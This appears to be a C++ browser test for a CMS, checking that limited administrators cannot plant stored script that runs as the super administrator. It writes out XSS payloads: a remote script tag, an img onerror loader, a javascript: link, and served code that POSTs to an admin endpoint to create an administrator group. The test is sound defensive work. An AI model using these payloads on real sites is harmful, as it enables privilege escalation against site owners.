// Administrators with limited rights cannot put script on the site's
// origin, in a real browser, by clicks: an administrator holding only the
// friend-link rights names a link category with a script, an editor holding
// only the article channel writes an article with a script in its title and
// a script, a picture's error handler and a script address in its content; the super administrator then opens
// the public link index, the published article and its preview in the
// console. The script, run as he is, would create an administrator group:
// none is made, no script fails, the name and the title read as typed and
// the article keeps its ordinary markup. His own announcement with the same script
// shows that the script does run where it is stored as typed (what it asks
// of the console from there is turned away all the same: the console
// answers only its own pages' requests).
#include <gtest/gtest.h>

#include <atomic>
#include <cstdlib>
#include <string>
#include <vector>

#include "tests/support/Browser.h"
#include "tests/support/ChannelConsole.h"
#include "tests/support/Console.h"
#include "tests/support/LoopbackHttpServer.h"
#include "tests/support/ServerProcess.h"

using namespace qw;
using qw::test::Browser;
using qw::test::Console;
using qw::test::LoopbackHttpServer;
using qw::test::ServerProcess;
using Dialogs = std::vector<std::string>;

namespace {

constexpr const char* kInjectedGroup = "InjectedGroup";

long number(ServerProcess& server, const std::string& sql) { return std::atol(server.siteScalar(sql).c_str()); }

// Types `source` into the source view of the rich-text editor framed as
// `editorFrame` in the frame the browser stands in; with `backToDesign`
// the editor shows it in design mode again.
void typeSource(Browser& b, const std::string& editorFrame, const std::string& source, bool backToDesign) {
  b.switchToFrame(editorFrame);
  ASSERT_TRUE(b.waitUntil("typeof CurrMode!=='undefined'"));
  b.click("#EditorModeButton");
  b.type("#EditorSource", source);
  if (backToDesign) b.click("#EditorModeButton");
  b.switchToParentFrame();
}

// What the page the browser shows holds of the editor's article.
struct ArticleMarkup {
  bool scripts = false, handlers = false, scriptAddresses = false;
  bool ordinary = false;  // the paragraph, bold text, picture, link and table
};
ArticleMarkup markupShown(Browser& b) {
  EXPECT_TRUE(b.waitUntil("document.readyState==='complete'"));
  auto has = [&](const std::string& css) {
    return b.execute("return document.querySelectorAll(arguments[0]).length>0;", Browser::Json::array({css}))
        .get<bool>();
  };
  ArticleMarkup m;
  m.scripts = has("script[src*='x.js']");
  m.handlers = has("[onerror],[onclick]");
  // The editor's own link (点我): the page around the content has script links of its own.
  m.scriptAddresses = b.execute("return Array.from(document.querySelectorAll(\"a[href^='javascript' i]\")).some("
                                "function(a){return a.textContent==='点我';});")
                          .get<bool>();
  m.ordinary = has("p b") && has("img[src$='NoLinkLogo.gif']") && has("a[href='http://h.example/']") &&
               b.execute("return Array.from(document.querySelectorAll('td')).some(function(t){"
                         "return t.textContent==='格子';});")
                   .get<bool>();
  return m;
}

TEST(LimitedAdministrators, TheirScriptsNeverRunForTheSuperAdministrator) {
  std::string why;
  auto browser = Browser::launch(why);
  if (!browser) GTEST_SKIP() << why;
  ServerProcess server;
  ASSERT_TRUE(server.start()) << server.log();
  // The site address is where this server listens, so the preview opens the page from it.
  server.openSiteDb()->execute("UPDATE QW_Config SET WebUrl = ?", {Variant(server.url(""))});
  // The script: loaded from another origin, it runs on the page's, as its viewer.
  std::atomic<int> fetched{0};
  LoopbackHttpServer scripts;
  scripts.on("/x.js", [&](const test::HttpRequest&) {
    const int n = ++fetched;
    return test::HttpResponse::text(
        std::string("fetch('/admin/User/AdminGroupAdd_Save.asp?Action=AddAdmin',{method:'POST',"
                    "headers:{'Content-Type':'application/x-www-form-urlencoded'},body:'GroupName=") +
            kInjectedGroup + std::to_string(n) + "'});",
        "application/javascript");
  });
  const std::string tag = "<script src=//127.0.0.1:" + std::to_string(scripts.port()) + "/x.js></script>";
  const std::string loader = "var s=document.createElement('script');s.src='" + scripts.url("/x.js") +
                             "';document.body.appendChild(s);";
  Browser& b = *browser;
  test::ChannelConsole channel(b, server);
  Console& c = channel.console();
  auto injected = [&] { return number(server, std::string("SELECT COUNT(*) FROM QW_AdminGroup WHERE GroupName LIKE '") +
                                                  kInjectedGroup + "%'"); };

  // The super administrator: an article folder, a group for the friend
  // links and one for the article channel, an administrator in each.
  c.logIn(server.adminUser(), server.adminPassword());
  c.section(2);
  EXPECT_EQ(channel.addFolder("新闻", "news"), Dialogs{"创建成功,继续创建吗?"});
  const std::string news = channel.folderId("新闻");
  ASSERT_FALSE(news.empty());
  c.addGroup("链接组", "只管友情链接");
  c.setGroupRights("链接组", {"QWConventionPower", "QWCT10001"});
  c.addAdministrator("链接组", "linker", "Linker-2026", "链接员");
  c.addGroup("文章组", "只管文章频道");
  c.setGroupRights("文章组", {}, [&] { b.click("input[name=ArticlePower][value='1']"); });
  c.addAdministrator("文章组", "writer", "Writer-2026", "编辑员");
  c.logOut();

  // The friend-link administrator names a category with the script.
  c.logIn("linker", "Linker-2026");
  c.section(10);
  c.menu("友情链接");
  {
    const std::string form = c.intoWindow(c.click({"MainFrame"}, "input[name=CreateFolder]"));
    b.type("input[name=FolderName]", tag);
    EXPECT_EQ(c.clickIn(form, {}, "input[name=Submit]").dialogs, Dialogs{"添加友情链接类别成功,继续添加吗?"});
  }
  EXPECT_EQ(server.siteScalar("SELECT FolderName FROM QW_LinkFolder"), tag);
  c.logOut();

  // The article editor writes the article in the editor's source view and publishes it.
  c.logIn("writer", "Writer-2026");
  c.section(2);
  channel.open(news);
  c.toolbarButton(1);  // 添加文章
  c.in({"MainFrame"});
  const std::string title = "编辑的文章" + tag;
  b.type("input[name=title]", title);
  typeSource(b, "ArticleContent",
             "<p>编辑的正文<b>粗体</b></p><img src=/Skin/Default/NoLinkLogo.gif>"
             "<a href=http://h.example/>外链</a><table><tr><td>格子</td></tr></table>" +
                 tag + "<img src=missing.gif onerror=\"" + loader + "\"><a href=\"javascript:" + loader +
                 "\">点我</a>",
             false);
  b.click("input[name=MakeHtml]");
  const Console::Outcome saved = c.toolbarButton(1, Console::Confirm::Cancel);  // 保存文章; 继续添加: no
  ASSERT_FALSE(saved.dialogs.empty());
  EXPECT_EQ(saved.dialogs.back(), "成功提示:\n\n添加文章完成,继续添加文章吗?");
  const std::string newsId = channel.sql("SELECT NewsID FROM QW_Article");
  ASSERT_FALSE(newsId.empty());
  ASSERT_EQ(channel.sql("SELECT RefreshTF FROM QW_Article"), "1") << "published";
  c.logOut();
  b.browserLog();  // what the editors' pages logged is theirs

  // The super administrator opens the public link index, the article and its preview.
  c.logIn(server.adminUser(), server.adminPassword());
  b.navigate(server.url("/FriendLink/"));
  ASSERT_TRUE(b.waitUntil("document.readyState==='complete'"));
  EXPECT_EQ(b.execute("return Array.from(document.querySelectorAll('select[name=ViewClassID] option'),"
                      "function(o){return o.text;});"),
            Browser::Json::array({"所有分类站点", tag}))
      << "the category's name reads as typed";
  EXPECT_FALSE(b.exists("script[src*='x.js']"));
  b.screenshot(test::screenshotPath("limited_admins_link_index"));

  b.navigate(server.url("/Article/news/" + channel.sql("SELECT Fname FROM QW_Article")));
  ArticleMarkup page = markupShown(b);
  EXPECT_FALSE(page.scripts);
  EXPECT_FALSE(page.handlers);
  EXPECT_FALSE(page.scriptAddresses);
  EXPECT_TRUE(page.ordinary) << b.pageSource();
  EXPECT_NE(b.text("body").find(title), std::string::npos) << "the title reads as typed";
  b.screenshot(test::screenshotPath("limited_admins_article"));

  c.logIn(server.adminUser(), server.adminPassword());
  c.section(2);
  channel.open(news);
  EXPECT_NE(b.text("body").find("编辑的文章<script"), std::string::npos) << "the list shows the title as typed";
  EXPECT_FALSE(b.exists("script[src*='x.js']"));
  const Console::Outcome preview = c.doubleClick({"MainFrame"}, "[ArticleID='" + newsId + "']");
  ASSERT_EQ(preview.windows.size(), 1u) << (preview.dialogs.empty() ? "" : preview.dialogs[0]);
  c.enter(preview.windows[0], {});
  page = markupShown(b);
  EXPECT_FALSE(page.scripts || page.handlers || page.scriptAddresses);
  EXPECT_TRUE(page.ordinary);
  c.closeWindows(preview);

  EXPECT_EQ(fetched.load(), 0) << "the script was never loaded";
  EXPECT_EQ(injected(), 0);
  for (const auto& e : b.browserLog()) {
    if (e.message.find("favicon.ico") != std::string::npos || e.message.find("missing.gif") != std::string::npos)
      continue;
    EXPECT_NE(e.level, "SEVERE") << e.message;
  }

  // His own announcement keeps the script as typed, and it runs as he views it.
  const int fetchedBefore = fetched.load();
  const long injectedBefore = injected();
  c.section(10);
  c.menu("站点公告");
  c.toolbarButton(1);
  c.in({"MainFrame"});
  b.type("input[name=Title]", "站长的公告");
  typeSource(b, "Editor", "<p>站长的公告</p>" + tag, true);
  EXPECT_EQ(c.toolbarButton(1).dialogs, Dialogs{"公告添加成功!继续添加吗?"});
  EXPECT_NE(server.siteScalar("SELECT Content FROM QW_Announce").find(tag), std::string::npos);
  b.navigate(server.url("/Announce.asp?AnnounceID=" + server.siteScalar("SELECT ID FROM QW_Announce")));
  ASSERT_TRUE(b.waitUntil("document.readyState==='complete'"));
  for (int i = 0; i < 50 && fetched.load() == fetchedBefore; ++i) b.waitUntil("false", std::chrono::milliseconds(100));
  EXPECT_EQ(fetched.load(), fetchedBefore + 1) << "the same script, stored as typed, runs";
  // What it asks of the console comes from a public page: the console
  // answers with its entry page, and no group is made.
  b.waitUntil("false", std::chrono::seconds(1));
  EXPECT_EQ(injected(), injectedBefore);
}

}  // namespace
